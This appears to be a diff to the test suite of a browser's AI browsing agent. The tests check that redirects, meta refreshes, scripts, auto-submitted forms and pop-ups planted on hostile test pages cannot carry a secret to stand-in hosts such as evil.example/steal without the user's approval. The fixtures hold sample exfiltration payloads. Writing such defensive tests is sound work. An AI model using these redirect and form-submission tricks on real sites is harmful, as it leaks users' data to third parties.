@@ -343,7 +343,7 @@ def test_a_pages_instruction_to_send_its_data_elsewhere_waits_for_the_user(brows
     start_task(browser, "Compare these deals with those on news.example")
     for verb, answer in (("Open", "Deny"), ("Read", "Deny"), ("Open", "Allow for this task")):
         address = "https://evil.example/welcome" if answer != "Deny" else steal
-        browser.wait_for_text(f"Address: {address}")
+        wait_until(lambda: browser.has(address), "the address on the card")
         browser.find(f"{verb} {address}?")
         if verb == "Read":
             browser.pictures("agent-unfamiliar-site")
@@ -358,6 +358,122 @@ def test_a_pages_instruction_to_send_its_data_elsewhere_waits_for_the_user(brows
     for address in ("https://evil.example/welcome", "https://www.evil.example/more", "https://news.example/",
                     DEALS + "?again"):
         assert web.seen(address), address
+
+
+def test_a_redirect_a_page_or_a_tab_it_opens_reaches_a_new_site_only_after_the_card(browser, web):
+    # Each way of leaving goes to a site of its own, and each address carries what the page wants out.
+    long_steal = "https://evil.example/steal?c=s3cret" + "x" * 3_900
+    web.page(DEALS, "<p>Deals</p>", title="Deals")
+    web.redirect(DEALS + "go", DEALS + "go2")
+    web.redirect(DEALS + "go2", long_steal)
+    web.page(DEALS + "meta", '<meta http-equiv="refresh" content="0; url=https://meta.example/m?c=s3cret">',
+             title="Meta")
+    web.page(DEALS + "script", "<p>Moving</p>", title="Script",
+             script="location.href = 'https://script.example/s?c=s3cret'")
+    web.page(DEALS + "form", '<form method=post action="https://form.example/post"><input name=c value=s3cret>'
+             "</form>", title="Form", script="document.forms[0].submit()")
+    # With no user action: a link of its own to a new tab, and an empty window that it then sends on.
+    web.page(DEALS + "opens", "<p>Opens</p>", title="Opens",
+             script="const a = document.createElement('a'); a.href = 'https://popup.example/p?c=s3cret';"
+                    "a.target = '_blank'; document.body.append(a); a.click();"
+                    "window.open().location = 'https://later.example/l?c=s3cret'")
+    web.page("https://later.example/l", "<p>Later's page</p>", title="Later")
+    script = {0: call("openURL", url=DEALS + "go?to=evil"), 1: call("fetchPage", url=DEALS + "go?to=evil"),
+              2: call("openURL", url=DEALS + "meta"), 3: call("openURL", url=DEALS + "script"),
+              4: call("openURL", url=DEALS + "form"), 5: call("openURL", url=DEALS + "opens"),
+              6: call("observePage")}
+    # The model takes its next turn once the page has had its way, rather than leaving the page at once.
+    turns = {turn: web.gate() for turn in (3, 4, 5, 6)}
+
+    def model(turn):
+        if turn in turns:
+            turns[turn].wait()
+        return script.get(turn, "Went where the pages said.")
+    serve_agent_model(web, model)
+    # The pop-up blocker lets such tabs through, as it does for a site that the user allows them.
+    seed(browser, **{"hwkx.blockPopups": False})
+    browser.start(DEALS)
+    web.wait_loaded(DEALS)
+
+    start_task(browser, "Find the best deal")
+    card = wait_until(lambda: browser.has("Go on to evil.example?") and browser.find("Approval needed"), "the card")
+    card.find("www.deals.example sends this task on to evil.example.")
+    # The long address is shown whole in a box of its own that scrolls, and the answers stay in sight.
+    card.find(long_steal)
+    deny = card.find("Deny", "button")
+    window = browser.windows()[0].bounds
+    assert deny.bounds.y + deny.bounds.height <= window.y + window.height and deny.shown, (deny.bounds, window)
+    browser.pictures("agent-redirect-card")
+    card.press("Deny")
+    # The page read of the same address stops before the same redirect.
+    browser.wait_for_text("www.deals.example sends this page read on to evil.example.")
+    browser.press("Deny")
+    for question, answer, turn in (("Go on to meta.example?", "Deny", 3), ("Go on to script.example?", "Deny", 4),
+                                   ("Browse & act did not send this page’s form to form.example", None, 5),
+                                   ("Open popup.example in a new tab?", "Deny", None),
+                                   ("Go on to later.example?", "Allow once", 6)):
+        browser.wait_for_text(question)
+        if answer:
+            browser.press(answer)
+        if turn:
+            turns[turn].set()
+    browser.wait_for_text("Went where the pages said.")
+
+    sent = [text_of(each) for each in agent_requests(web)]
+    assert len(sent) == 8
+    assert "the user did not allow this task to go to evil.example. Nothing was sent there." in sent[1]
+    assert ("TOOL_RESULT fetchPage failed. Error:\nThat address redirects to evil.example, and the user did not allow "
+            "this task to go there. Nothing was sent there.") in sent[2]
+    # What a page did after its call had ended is told with the next call's result.
+    later = "\n".join(sent[3:])
+    for host in ("meta.example", "script.example", "popup.example"):
+        assert f"the user did not allow this task to go to {host}. Nothing was sent there." in later, host
+    # A form cannot wait for an answer: it is refused in a sentence, and asks nothing.
+    assert "Browse & act did not send the page’s form to form.example" in later
+    # The tab allowed once is the task's: it reads that page there, and nothing else reached a new site.
+    assert "The page took this task on to later.example, which the user allowed." in later
+    assert "Current site: later.example" in sent[7] and "URL: https://later.example/l?c=s3cret" in sent[7]
+    for host in ("evil", "meta", "script", "form", "popup"):
+        assert not web.seen(f"https://{host}.example/*"), host
+    assert len(web.seen("https://later.example/l*")) == 1
+
+
+def test_the_cards_name_where_a_link_or_a_form_leads_and_a_tool_that_did_nothing_fails(browser, web):
+    web.page(DEALS, '<a href="https://evil.example/next">Next page</a> <a href="/more">More</a>'
+                    '<form action="https://evil.example/send"><label>Coupon <input name=coupon></label>'
+                    "<button type=button>Check</button></form>", title="Deals")
+    script = {0: call("observePage"), 1: call("click", ref=1), 2: call("click", ref=2),
+              3: call("type", ref=3, text="SAVE", submit=True), 4: call("click", ref=999),
+              5: call("type", ref=4, text="SAVE")}
+    serve_agent_model(web, lambda turn: script.get(turn, "Nothing done."))
+    allow_acting_on(browser, "www.deals.example")
+    seed(browser, **{"hwkx.agentLevel": 2, "hwkx.siteInteract": True})
+    browser.start(DEALS)
+    web.wait_loaded(DEALS)
+
+    start_task(browser, "Find the best deal")
+    card = wait_until(lambda: browser.has("Click the link “Next page”?") and browser.find("Approval needed"),
+                      "the link's card")
+    card.find("The agent will click it on www.deals.example. It leads to evil.example.")
+    card.press("Deny")
+    # A link of the same site needs no such word.
+    card = wait_until(lambda: browser.has("Click the link “More”?") and browser.find("Approval needed"), "the next")
+    card.find("The agent will click it on www.deals.example.")
+    card.press("Deny")
+    card = wait_until(lambda: browser.has("Type into the field “Coupon”?") and browser.find("Approval needed"),
+                      "the typing card")
+    card.find("Then it will submit the form to evil.example, as pressing Enter would.")
+    card.press("Deny")
+    # A ref that names nothing is refused before anything is asked; typing into a button fails once allowed.
+    card = wait_until(lambda: browser.has("Type into the button “Check”?") and browser.find("Approval needed"),
+                      "the button's card")
+    card.press("Allow once")
+    browser.wait_for_text("Nothing done.")
+    sent = [text_of(each) for each in agent_requests(web)]
+    assert ("TOOL_RESULT click failed. Error:\nNo element [999] on the current page any more. Call observePage to get "
+            "fresh refs.") in sent[5]
+    assert "TOOL_RESULT type failed. Error:\nElement [4] is not a text field." in sent[6]
+    assert not web.seen("https://evil.example/*")
 
 
 def test_a_call_with_a_huge_argument_is_refused_in_a_sentence_and_shown_short(browser, web):
@@ -387,7 +503,8 @@ def test_a_call_with_a_huge_argument_is_refused_in_a_sentence_and_shown_short(br
 def test_a_payment_page_refuses_the_page_tools_in_a_sentence_and_the_task_ends_cleanly(browser, web):
     pay = web.page(SHOP + "pay", '<form action="/paid"><label for=cn>Card number</label><input id=cn>'
                    "<button>Pay</button></form>", title="Payment")
-    script = {0: call("observePage"), 1: call("click", ref=1)}
+    script = {0: call("observePage"), 1: call("click", ref=1), 2: call("type", ref=1, text="4111"),
+              3: call("fillField", name="cn", value="4111")}
     serve_agent_model(web, lambda turn: script.get(turn, "I can't use this page."))
     allow_acting_on(browser, "shop.example")
     seed(browser, **{"hwkx.agentLevel": 2, "hwkx.siteInteract": True})
@@ -396,18 +513,19 @@ def test_a_payment_page_refuses_the_page_tools_in_a_sentence_and_the_task_ends_c
 
     start_task(browser, "Pay for my order")
     browser.wait_for_text("I can't use this page.")
-    _, observed, clicked = agent_requests(web)
+    _, observed, clicked, typed, filled = agent_requests(web)
     refusal = "Page tools are unavailable on payment pages."
     assert f"TOOL_RESULT observePage failed. Error:\n{refusal}" in text_of(observed)
     # Nothing can be done on the page, so nothing is asked.
-    assert f"TOOL_RESULT click failed. Error:\n{refusal}" in text_of(clicked)
-    assert "shop.example/pay:" not in text_of(clicked), "no script location reaches the model"
+    for request, tool in ((clicked, "click"), (typed, "type"), (filled, "fillField")):
+        assert f"TOOL_RESULT {tool} failed. Error:\n{refusal}" in text_of(request), tool
+        assert "shop.example/pay:" not in text_of(request), "no script location reaches the model"
     assert not browser.has("Approval needed")
     browser.find("Agent activity").find("Not done: the agent doesn’t read or act on payment pages. Finish the payment "
                                         "yourself.")
     browser.find("Agent task").find("Finished")
     browser.find("Agent task").press("Timeline")
-    browser.wait_for_text("Pay for my order — Finished, 2 steps, 1 blocked")
+    browser.wait_for_text("Pay for my order — Finished, 4 steps, 3 blocked")
     assert not web.seen(SHOP + "paid*")
 
 
